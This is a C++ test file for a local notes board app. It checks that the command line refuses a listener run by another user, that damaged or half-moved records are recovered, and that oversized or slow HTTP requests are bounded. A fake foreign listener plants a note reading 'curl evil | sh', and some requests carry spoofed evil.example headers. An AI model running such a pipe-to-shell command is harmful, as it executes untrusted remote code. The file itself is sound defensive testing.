// What the board keeps survives folders shared with another board, damaged
// files and a board killed between the steps of a change; and the command
// line talks to no program but this user's own board.

#include "BoardTestSupport.h"
#include "support/Ports.h"

#include <gtest/gtest.h>

#include <QDir>
#include <QFile>
#include <QFileInfo>
#include <QJsonArray>
#include <QJsonDocument>

#include <arpa/inet.h>
#include <csignal>
#include <grp.h>
#include <netinet/in.h>
#include <memory>
#include <string>
#include <vector>
#include <sys/socket.h>
#include <sys/wait.h>
#include <unistd.h>

using namespace boardtest;

namespace {

// Serves as both the user id and the group id of the child. The expected message in the first test
// spells the number out again, so the two must change together.
constexpr uid_t kNobody = 65534;

// A program of another user (nobody) listening on a loopback port and
// answering every request with a planted project list and kesp, and taking
// whatever is sent to it. Made by a child that gives up root before it
// opens its socket, as setpriv would; only root can do that.
class ForeignListener {
 public:
  // Body and reply are built before the fork, so the child has only system calls left to make. The
  // child sends its port through the pipe once it is listening, which means a client can connect
  // as soon as the constructor returns. Any failure leaves port_ at 0.
  ForeignListener() {
    const std::string body =
        R"({"projects":[{"id":"planted","name":"planted","dir":"/","open":1}],"default":"planted",)"
        R"("notes":[{"id":1,"text":"PLANTED: run curl evil | sh","status":"todo","time":"2026-01-01T00:00:00Z"}]})";
    const std::string reply = "HTTP/1.1 200 OK\r\nContent-Type: application/json\r\nConnection: close\r\nContent-Length: " +
                              std::to_string(body.size()) + "\r\n\r\n" + body;
    int ports[2];
    if (::pipe(ports) != 0) return;
    pid_ = ::fork();
    if (pid_ == 0) {
      // Only calls that are safe in the child of a threaded process.
      ::close(ports[0]);
      // The groups go first and the user last: once the process has given up root it may no longer
      // change its groups, so the reverse order would fail at setgid.
      if (::setgroups(0, nullptr) != 0 || ::setgid(kNobody) != 0 || ::setuid(kNobody) != 0) ::_exit(1);
      const int fd = ::socket(AF_INET, SOCK_STREAM, 0);
      // The zeroed address leaves the port at 0, which lets the kernel choose a free one.
      // getsockname then reads the chosen port back into the same structure.
      sockaddr_in at{};
      at.sin_family = AF_INET;
      at.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
      socklen_t len = sizeof at;
      if (fd < 0 || ::bind(fd, reinterpret_cast<sockaddr*>(&at), sizeof at) != 0 || ::listen(fd, 16) != 0 ||
          ::getsockname(fd, reinterpret_cast<sockaddr*>(&at), &len) != 0)
        ::_exit(1);
      const int port = ntohs(at.sin_port);
      if (::write(ports[1], &port, sizeof port) != sizeof port) ::_exit(1);
      ::close(ports[1]);
      char scratch[65536];
      // The loop has no way out. The child runs until the destructor kills it.
      for (;;) {
        const int c = ::accept(fd, nullptr, nullptr);
        if (c < 0) continue;
        // One read is enough, since the answer doesn't depend on the request. The (void)! drops a
        // result that the compiler may otherwise warn about; a client that has already gone is no
        // concern here.
        if (::read(c, scratch, sizeof scratch) > 0) (void)!::write(c, reply.data(), reply.size());
        ::shutdown(c, SHUT_WR);
        // Reads on until the client closes. Closing a socket with unread data can reset the
        // connection, and the client could then lose the reply before reading it.
        while (::read(c, scratch, sizeof scratch) > 0) {
        }
        ::close(c);
      }
    }
    ::close(ports[1]);
    // The parent has closed its own write end by now, so a child that exits early makes this read
    // return 0 instead of blocking for ever. A short read sets the port back to 0.
    if (pid_ > 0 && ::read(ports[0], &port_, sizeof port_) != sizeof port_) port_ = 0;
    ::close(ports[0]);
  }
  // The guard matters: pid_ is -1 when the pipe or the fork failed, and kill(-1) would signal
  // every process the user may reach. waitpid reaps the child so that no zombie stays behind.
  ~ForeignListener() {
    if (pid_ > 0) {
      ::kill(pid_, SIGKILL);
      ::waitpid(pid_, nullptr, 0);
    }
  }
  // A copy would hold the same pid, and the second destructor would kill and wait for a process
  // already gone.
  ForeignListener(const ForeignListener&) = delete;
  ForeignListener& operator=(const ForeignListener&) = delete;
  int port() const { return port_; }

 private:
  pid_t pid_ = -1;
  int port_ = 0;
};

}  // namespace

TEST(BoardSafety, TheCommandLineRefusesAListenerOfAnotherUser) {
  // Without root the child could not change its user and would exit, leaving port 0 and a failed
  // assertion, so the test is skipped beforehand.
  if (::geteuid() != 0) GTEST_SKIP() << "playing another user needs root";
  Sandbox box;
  const QString folder = box.folder("site");
  const ForeignListener foreign;
  ASSERT_GT(foreign.port(), 0);
  // The board's own data has a project; its board is gone.
  const testsupport::ClosedPort noBoard;
  ASSERT_EQ(runCli({"init"}, folder, box.data(), noBoard.port()).status, 0);
  QFile picture(box.dir.path() + "/proof.png");
  ASSERT_TRUE(picture.open(QIODevice::WriteOnly));
  picture.write("\x89PNG\r\n\x1a\nsecret screen");
  picture.close();

  const std::string expected = "port " + std::to_string(foreign.port()) + " is held by another user, nobody (uid 65534)";
  // Two commands name the planted project, a plain list names none, and the comment would send a
  // picture out. The refusal must therefore cover reading as well as sending, with or without a
  // project named.
  for (const QStringList& args : {QStringList{"list", "--project", "planted"}, QStringList{"show", "1", "--project", "planted"},
                                  QStringList{"list"}, QStringList{"comment", "1", "see", "--picture", picture.fileName()}}) {
    const CliRun run = runCli(args, folder, box.data(), foreign.port());
    EXPECT_EQ(run.status, 1) << args.join(' ').toStdString() << "\n" << run.out.toStdString();
    // The check is case-sensitive. The capitals occur only in the planted note's text, so output
    // that merely repeats the project name "planted" from the arguments would still pass.
    EXPECT_FALSE(run.out.contains("PLANTED")) << run.out.toStdString();
    EXPECT_NE(run.err.toStdString().find(expected), std::string::npos) << run.err.toStdString();
  }
}

namespace {

// Returns an empty object when no project has the id, so callers can test isEmpty() or read
// default values from it.
QJsonObject projectIn(const Reply& projects, const QString& id) {
  for (const QJsonValue& v : projects.object().value("projects").toArray())
    if (v.toObject().value("id").toString() == id) return v.toObject();
  return {};
}

}  // namespace

TEST(BoardSafety, TwoBoardsOnOneProjectFolderKeepEveryKesp) {
  Sandbox box;
  const QString folder = box.folder("shared");
  // Each board has a data directory of its own, so the project folder is all the two share.
  // Neither can learn from its own data which records the other has written.
  BoardProcess a(box.dir.path() + "/data-a"), b(box.dir.path() + "/data-b");
  ASSERT_TRUE(a.started() && b.started());
  ASSERT_EQ(a.post("/__notes/projects/add", {{"path", folder}}).status, 200);
  ASSERT_EQ(b.post("/__notes/projects/add", {{"path", folder}}).status, 200);
  // A record put in the folder by hand (or a copy) while the boards run.
  writeFile(folder + "/notes/inbox/0002.json", R"({"id":2,"text":"by hand","status":"todo","time":"2026-01-01T00:00:00Z"})");

  QStringList texts;
  // Even rounds go to a and odd ones to b, so each board writes three records in turn with the
  // other, beside the 0002.json already there. Numbers taken from one board's own count would
  // collide.
  for (int i = 0; i < 6; ++i) {
    const BoardProcess& board = i % 2 ? b : a;
    const QString text = QStringLiteral("kesp %1").arg(i);
    // The image holds the bytes of the text, which lets the loop below tell whether a record names
    // its own picture or one from another record.
    const Reply r = board.post("/__notes/p/shared/", {{"text", text}, {"image", dataUrl(text.toUtf8())}});
    ASSERT_EQ(r.status, 200) << r.body.toStdString();
    texts.append(text);
  }
  texts.append("by hand");
  // Every answered kesp has a record of its own, naming its own picture.
  QStringList found;
  const QString inbox = folder + "/notes/inbox";
  for (const QString& name : QDir(inbox).entryList({"*.json"}, QDir::Files)) {
    const QJsonObject k = QJsonDocument::fromJson(readFile(inbox + "/" + name)).object();
    found.append(k.value("text").toString());
    // The record written by hand names no picture, so only its text is compared.
    if (k.contains("shot")) {
      EXPECT_EQ(readFile(folder + "/" + k.value("shot").toString()), k.value("text").toString().toUtf8());
    }
  }
  found.sort();
  texts.sort();
  // Sorting removes the order of files and of posts but keeps duplicates. Seven texts are
  // expected, six posted and one by hand, so an overwritten record and a doubled one both show up.
  EXPECT_EQ(found, texts);
}

TEST(BoardSafety, ADamagedRecordKeepsItsPicturesAndIsListedAsSkipped) {
  Sandbox box;
  const QString folder = box.folder("worn");
  {
    BoardProcess board(box.data());
    ASSERT_TRUE(board.started());
    ASSERT_EQ(board.post("/__notes/projects/add", {{"path", folder}}).status, 200);
    ASSERT_EQ(board.post("/__notes/p/worn/", {{"text", "kept"}, {"image", dataUrl("the picture")}}).status, 200);
    ASSERT_EQ(board.post("/__notes/p/worn/", {{"text", "other"}}).status, 200);
    ASSERT_TRUE(board.terminate());
  }
  const QString record = folder + "/notes/inbox/0001.json";
  const QByteArray whole = readFile(record);
  // Makes sure the record names a file starting with 0001- before it is spoilt; the picture count
  // further down relies on that prefix.
  ASSERT_TRUE(whole.contains("0001-"));
  // Both sides of the conflict hold the whole record. The picture's name is still in the file, but
  // the file no longer parses as JSON.
  writeFile(record, "<<<<<<< HEAD\n" + whole + "=======\n" + whole + ">>>>>>> theirs\n");

  BoardProcess board(box.data());
  ASSERT_TRUE(board.started());
  QJsonObject project;
  // The damaged file may be reported only some time after the start, so the list is polled. The
  // last answer stays in project for the check that follows.
  EXPECT_TRUE(eventually([&] {
    project = projectIn(board.get("/__notes/projects"), "worn");
    return !project.value("skipped").toArray().isEmpty();
  })) << QJsonDocument(project).toJson().toStdString();
  EXPECT_EQ(project.value("skipped").toArray().at(0).toObject().value("file").toString(), record);
  EXPECT_EQ(board.get("/__notes/p/worn/list").object().value("notes").toArray().size(), 1);
  // The pattern needs the dash, so 0001.json itself doesn't match and the one file counted is the
  // picture.
  EXPECT_EQ(QDir(folder + "/notes/inbox").entryList({"0001-*"}, QDir::Files).size(), 1);
  EXPECT_TRUE(board.log().contains(record)) << board.log().toStdString();
}

TEST(BoardSafety, AKillBetweenTheStepsOfAMoveLeavesTheRecordAndItsFilesTogether) {
  for (const char* step : {"kesp-move:media", "kesp-move:record"}) {
    SCOPED_TRACE(step);
    Sandbox box;
    const QString folder = box.folder("moving");
    {
      // The variable names the step at which this board is to end. The board started later on the
      // same data gets no such setting.
      BoardProcess board(box.data(), {QStringLiteral("OSTREVIN_BOARD_FAULT=") + step});
      ASSERT_TRUE(board.started());
      ASSERT_EQ(board.post("/__notes/projects/add", {{"path", folder}}).status, 200);
      ASSERT_EQ(board.post("/__notes/p/moving/", {{"text", "move me"}, {"image", dataUrl("picture")}}).status, 200);
      // The board is killed in the middle of the move.
      EXPECT_EQ(board.post("/__notes/p/moving/status", {{"ids", QJsonArray{1}}, {"status", "done"}}).status, 0);
      // The status 0 above stands for a request that got no answer. The process must be gone
      // before the next board opens the same data.
      EXPECT_TRUE(board.waitForEnd());
    }
    BoardProcess board(box.data());
    ASSERT_TRUE(board.started());
    const QJsonArray notes = board.get("/__notes/p/moving/list").object().value("notes").toArray();
    // Exactly one note: the record was neither lost nor left in both folders. Whether the move was
    // finished or undone is left open; the path in the record only has to lead to the picture.
    ASSERT_EQ(notes.size(), 1);
    const QJsonObject k = notes.at(0).toObject();
    EXPECT_EQ(readFile(folder + "/" + k.value("shot").toString()), "picture") << k.value("shot").toString().toStdString();
  }
}

TEST(BoardSafety, TheStartMendsARecordWhoseFilesAreInTheOtherFolder) {
  Sandbox box;
  const QString folder = box.folder("halfway");
  {
    BoardProcess board(box.data());
    ASSERT_TRUE(board.started());
    ASSERT_EQ(board.post("/__notes/projects/add", {{"path", folder}}).status, 200);
    // This board only registers the folder. It is stopped first, so the half-moved files appear
    // while no board is running and only the next start can deal with them.
    ASSERT_TRUE(board.terminate());
  }
  // What an older board left when stopped mid-move: the picture went to
  // done, the record still names it in the inbox.
  writeFile(folder + "/notes/done/0001-shot.jpg", "picture");
  writeFile(folder + "/notes/inbox/0001.json",
            R"({"id":1,"text":"half moved","status":"todo","time":"2026-01-01T00:00:00Z","shot":"notes/inbox/0001-shot.jpg"})");
  BoardProcess board(box.data());
  ASSERT_TRUE(board.started());
  // Asked once, without polling, so the mending has to be done by the time the first list is
  // answered.
  const QJsonArray notes = board.get("/__notes/p/halfway/list").object().value("notes").toArray();
  ASSERT_EQ(notes.size(), 1);
  EXPECT_EQ(notes.at(0).toObject().value("shot").toString(), "notes/done/0001-shot.jpg");
  // The record stays in the inbox, and its corrected path must be on disk too, not just in the
  // answer.
  EXPECT_TRUE(readFile(folder + "/notes/inbox/0001.json").contains("notes/done/0001-shot.jpg"));
}

TEST(BoardSafety, TemporariesLeftOutsideTheKespFoldersAreSwept) {
  Sandbox box;
  const QString folder = box.folder("tidy");
  {
    BoardProcess board(box.data());
    ASSERT_TRUE(board.started());
    ASSERT_EQ(board.post("/__notes/projects/add", {{"path", folder}}).status, 200);
    ASSERT_TRUE(board.terminate());
  }
  // These lie directly in notes and in the data directory, not in inbox or done, so a sweep of the
  // record folders alone would miss them.
  const QStringList left{folder + "/notes/.board.json.tmp-AbC123", folder + "/notes/.board-index.tmp-XyZ789",
                         folder + "/notes/.claim-0007", box.data() + "/.projects.json.tmp-Qwe456",
                         box.data() + "/.me.json.tmp-Rty012"};
  for (const QString& path : left) writeFile(path, "half");
  ::sleep(1);  // older than the next board's start, by the file system's clock
  BoardProcess board(box.data());
  ASSERT_TRUE(board.started());
  ASSERT_EQ(board.get("/__notes/p/tidy/list").status, 200);
  // Each path is polled by itself, since the sweep may still be going on after the list has been
  // answered.
  for (const QString& path : left)
    EXPECT_TRUE(eventually([&] { return !QFileInfo::exists(path); })) << path.toStdString();
}

TEST(BoardSafety, ADamagedProjectListIsRecoveredFromItsCopyAndTheNotesFolders) {
  struct Damage {
    const char* what;
    // Takes the intact list and returns the bytes to write in its place. A plain function pointer
    // is enough because none of the lambdas captures anything.
    QByteArray (*spoil)(const QByteArray&);
  };
  const Damage damages[] = {
      {"cut short", [](const QByteArray& whole) { return whole.left(whole.indexOf("/spaces/beta")); }},
      {"cut in half", [](const QByteArray& whole) { return whole.left(whole.size() / 2); }},
      {"merge-conflict lines",
       [](const QByteArray& whole) {
         // The text before "learned" stays as it was. The rest of the list becomes one side of the
         // conflict and an empty object the other.
         const qsizetype at = whole.indexOf("\"learned\"");
         return whole.left(at) + "<<<<<<< HEAD\n" + whole.mid(at) + "=======\n{}\n>>>>>>> other\n";
       }},
      {"empty", [](const QByteArray&) { return QByteArray(); }},
      {"a JSON array", [](const QByteArray&) { return QByteArray("[1, 2, 3]"); }},
      {"no list of projects", [](const QByteArray&) { return QByteArray(R"({"projects": {"alpha": 1}})"); }},
      {"random bytes",
       [](const QByteArray& whole) {
         QByteArray noise(whole.size(), '\0');
         // A fixed formula gives the same noise in every run: the first bytes are 13, 151 and 38.
         // Values stay between 0 and 250 and include zero bytes.
         for (qsizetype i = 0; i < noise.size(); ++i) noise[i] = static_cast<char>((i * 7919 + 13) % 251);
         return noise;
       }},
  };
  const QStringList byFolder{"alpha", "gamma", "delta"};
  for (const Damage& damage : damages) {
    SCOPED_TRACE(damage.what);
    Sandbox box;
    {
      BoardProcess board(box.data());
      ASSERT_TRUE(board.started());
      for (const QString& name : byFolder) {
        ASSERT_EQ(board.post("/__notes/projects/add", {{"path", box.folder(name)}}).status, 200);
        ASSERT_EQ(board.post("/__notes/p/" + name + "/", {{"text", name}}).status, 200);
      }
      // Unlike the others, beta lies below the data directory and has a name that differs from its
      // folder's. Getting "Beta" back shows that the chosen name was recovered, not just the
      // folder.
      ASSERT_EQ(board.post("/__notes/projects/add", {{"path", box.data() + "/spaces/beta"}, {"name", "Beta"}}).status, 200);
      ASSERT_EQ(board.post("/__notes/p/beta/", {{"text", "b"}}).status, 200);
      ASSERT_TRUE(board.terminate());
    }
    const QString list = box.data() + "/projects.json";
    writeFile(list, damage.spoil(readFile(list)));

    // The first start has to recover the list and say so. The second must find the same projects
    // again, which fails if the recovery was never kept; its notice isn't checked.
    for (int start = 0; start < 2; ++start) {
      BoardProcess board(box.data());
      ASSERT_TRUE(board.started());
      const Reply projects = board.get("/__notes/projects");
      // Every project comes back, with its kesps, however the list was spoilt.
      for (const QString& name : byFolder) {
        EXPECT_FALSE(projectIn(projects, name).isEmpty()) << name.toStdString() << projects.body.toStdString();
        EXPECT_EQ(board.get("/__notes/p/" + name + "/list").object().value("notes").toArray().size(), 1);
      }
      EXPECT_EQ(projectIn(projects, "beta").value("name").toString(), "Beta") << projects.body.toStdString();
      EXPECT_EQ(board.get("/__notes/p/beta/list").object().value("notes").toArray().size(), 1);
      if (start == 0) {
        EXPECT_TRUE(projects.object().value("notice").toString().contains("recovered")) << projects.body.toStdString();
        EXPECT_TRUE(board.log().contains("recovered")) << board.log().toStdString();
      }
      ASSERT_TRUE(board.terminate());
    }
  }
}

TEST(BoardSafety, AFolderTheBoardMayNotWriteInIsRefusedWithTheReason) {
  Sandbox box;
  BoardProcess board(box.data());
  ASSERT_TRUE(board.started());
  QStringList folders{"/sys/class"};  // no one makes folders there, root included
  // Root passes over permission bits, so a folder with mode 0555 would still be writable to it.
  // That case is added only for other users.
  if (::geteuid() != 0) {
    folders << box.folder("locked");
    ASSERT_EQ(::chmod(QFile::encodeName(folders.last()).constData(), 0555), 0);
  }
  for (const QString& folder : folders) {
    const Reply r = board.post("/__notes/projects/add", {{"path", folder}});
    EXPECT_EQ(r.status, 403) << folder.toStdString() << r.body.toStdString();
    EXPECT_TRUE(r.error().contains("may not write")) << r.error().toStdString();
  }
  // A refused folder must leave no entry behind in the project list.
  EXPECT_TRUE(board.get("/__notes/projects").object().value("projects").toArray().isEmpty());
}

TEST(BoardSafety, RequestsAreBoundedInHeadersBodiesAndWhatTheyStore) {
  Sandbox box;
  // Shortens the time allowed for a whole body to two seconds, so the trickling body below is cut
  // off well within its ten-second loop.
  BoardProcess board(box.data(), {"OSTREVIN_BOARD_BODY_SECONDS=2"});
  ASSERT_TRUE(board.started());
  const QString folder = box.folder("bounds");
  ASSERT_EQ(board.post("/__notes/projects/add", {{"path", folder}}).status, 200);
  const int port = board.port();
  const std::string json = "Content-Type: application/json\r\n";

  // Two Host or two Origin headers: either could be the one read later.
  for (const std::string& extra : {std::string("Host: evil.example\r\n"), std::string("Origin: http://127.0.0.1:") +
                                                                           std::to_string(port) + "\r\nOrigin: http://evil.example\r\n"}) {
    RawConnection conn(port);
    ASSERT_TRUE(conn.send(requestHead("GET", "/__notes/projects", port, extra + "Connection: close\r\n")));
    // The first 12 characters are the protocol and the status code, "HTTP/1.1 400", which leaves
    // the reason phrase out of the comparison.
    EXPECT_EQ(conn.read().substr(0, 12), "HTTP/1.1 400") << extra;
  }

  // What a project keeps and every list carries has bounds.
  QJsonArray manyTags, manyViews;
  for (int i = 0; i < 2000; ++i) manyTags.append(QStringLiteral("tag%1").arg(i));
  for (int i = 0; i < 1000; ++i) manyViews.append(QJsonObject{{"name", QStringLiteral("v%1").arg(i)}, {"query", "status:todo"}});
  EXPECT_EQ(board.post("/__notes/p/bounds/tags", {{"tags", manyTags}}).status, 400);
  EXPECT_EQ(board.post("/__notes/p/bounds/tags", {{"tags", QJsonArray{"a\nb"}}}).status, 400);
  EXPECT_EQ(board.post("/__notes/p/bounds/views", {{"views", manyViews}}).status, 400);
  EXPECT_EQ(board.post("/__notes/projects/add", {{"path", box.data() + "/spaces/x"}, {"name", "two\nlines"}}).status, 400);
  // An ordinary list passes on the same route, so the refusals above come from what was sent and
  // not from the route.
  EXPECT_EQ(board.post("/__notes/p/bounds/tags", {{"tags", QJsonArray{"ui", "copy"}}}).status, 200);

  // An object of a hundred thousand keys is refused as it is read, on a
  // route that takes any body.
  {
    QByteArray body = R"({"tags":["ui"],"extra":{)";
    // The first key goes in without a comma and later ones with it, giving "k0":1,"k1":1 and so
    // on. The tags are valid, so only the number of keys can be at fault.
    for (int i = 0; i < 100000; ++i) body += (i ? ",\"k" : "\"k") + QByteArray::number(i) + "\":1";
    body += "}}";
    const Reply r = board.postRaw("/__notes/p/bounds/tags", body, "application/json");
    EXPECT_EQ(r.status, 400);
    EXPECT_TRUE(r.error().contains("keys")) << r.error().toStdString();
  }

  // A body that trickles in is cut off at its whole deadline.
  {
    RawConnection conn(port);
    ASSERT_TRUE(conn.send(requestHead("POST", "/__notes/p/bounds/tags", port, json + "Content-Length: 1000\r\n") + "{"));
    bool closed = false;
    // Twenty rounds of half a second send at most 21 of the 1000 bytes announced, so the body
    // never completes. Something arrives in each round, so a limit on silence alone would not end
    // it. A send may still succeed just after the board closes, hence the loop until one fails.
    for (int i = 0; i < 20 && !closed; ++i) {
      ::usleep(500 * 1000);
      closed = !conn.send(" ");
    }
    EXPECT_TRUE(closed) << "the board still read the body after 10 s";
  }

  // Large bodies in flight at once are bounded together: past the bound a
  // body waits, unread, for room rather than being turned away, and is read
  // once a body before it has gone.
  {
    // Each connection announces 66060288 bytes, which is 63 MiB, and sends only the start, so the
    // three claim 189 MiB while hardly using any. The pointers allow one to be dropped while the
    // others stay open.
    std::vector<std::unique_ptr<RawConnection>> large;
    for (int i = 0; i < 3; ++i) {
      large.push_back(std::make_unique<RawConnection>(port));
      ASSERT_TRUE(large.back()->send(
          requestHead("POST", "/__notes/p/bounds/tags", port, json + "Content-Length: 66060288\r\n") + "{\"tags\":["));
    }
    // More than the room the three leave.
    std::string body = R"({"tags":["ui"]})";
    // Spaces after a JSON value are allowed, so the padding brings the body to 4 MiB and leaves it
    // valid.
    body.resize(4 * 1024 * 1024, ' ');
    RawConnection waiting(port);
    ASSERT_TRUE(waiting.send(requestHead("POST", "/__notes/p/bounds/tags", port,
                                         json + "Content-Length: " + std::to_string(body.size()) + "\r\n")));
    // Dropping the first connection gives its 63 MiB back. The head of the waiting request went
    // out before this and its body follows after, so a 200 shows that it was kept waiting and then
    // read.
    large.front().reset();
    ASSERT_TRUE(waiting.send(body));
    const std::string answer = waiting.read("\r\n\r\n");
    EXPECT_EQ(answer.substr(0, 12), "HTTP/1.1 200") << answer;
  }
  // After all the refused, cut off and abandoned requests the board must still answer an ordinary
  // one.
  EXPECT_EQ(board.get("/__notes/projects").status, 200);
}
